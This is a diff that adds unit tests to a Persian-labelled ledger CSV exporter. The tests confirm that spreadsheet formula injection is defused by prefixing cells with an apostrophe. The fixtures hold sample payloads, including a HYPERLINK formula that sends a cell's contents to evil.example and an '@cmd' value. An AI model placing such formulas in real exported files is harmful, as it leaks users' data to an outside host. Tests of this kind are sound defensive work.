@@ -28,6 +28,19 @@ describe('ledger CSV', () => {
     );
   });
 
+  it('writes a comment that is a formula as text, and a negative balance as a number', () => {
+    const items = [
+      { Sanad_Num: 1, SanadDate: '1403/05/01', Comment: '=HYPERLINK("http://evil.example/?"&A2,"open")', Bed: 0, Bes: 500 },
+      { Sanad_Num: 2, SanadDate: '1403/05/02', Comment: '@cmd', Bed: 800, Bes: 0 },
+    ];
+    const text = new TextDecoder().decode(ledgerCsvBytes(applyFilters(rowsFromItems(items), NO_FILTER)));
+    expect(text.split('\r\n').slice(1)).toEqual([
+      `1403/05/01,1,"'=HYPERLINK(""http://evil.example/?""&A2,""open"")",,500,500,بستانکار`,
+      "1403/05/02,2,'@cmd,800,,300,بدهکار",
+      '',
+    ]);
+  });
+
   it('follows the filter and the sort on screen', () => {
     const shown = applyFilters(rowsFromItems(ITEMS), { ...NO_FILTER, typeFilter: 'debit', sortBy: 'number' });
     const text = new TextDecoder().decode(ledgerCsvBytes(shown));
@@ -40,6 +53,10 @@ describe('ledger CSV', () => {
 
   it.each([
     ['plain', 'plain'], ['a,b', '"a,b"'], ['say "hi"', '"say ""hi"""'], ['a\r\nb', '"a\r\nb"'], ['', ''], [-1500, '-1500'],
+    // a text a spreadsheet would run as a formula is written as text; amounts stay numbers
+    ['=1+2', "'=1+2"], ['+98 21', "'+98 21"], ['-2+3', "'-2+3"], ['@SUM(A1)', "'@SUM(A1)"], ['\tx', "'\tx"],
+    ['\r=1', `"'\r=1"`], ['=HYPERLINK("http://evil.example/?"&A2,"open")', `"'=HYPERLINK(""http://evil.example/?""&A2,""open"")"`],
+    ['-1500', '-1500'], ['-', "'-"], ['a=b', 'a=b'],
   ])('csvField(%j) is %j', (value, expected) => {
     expect(csvField(value)).toBe(expected);
   });
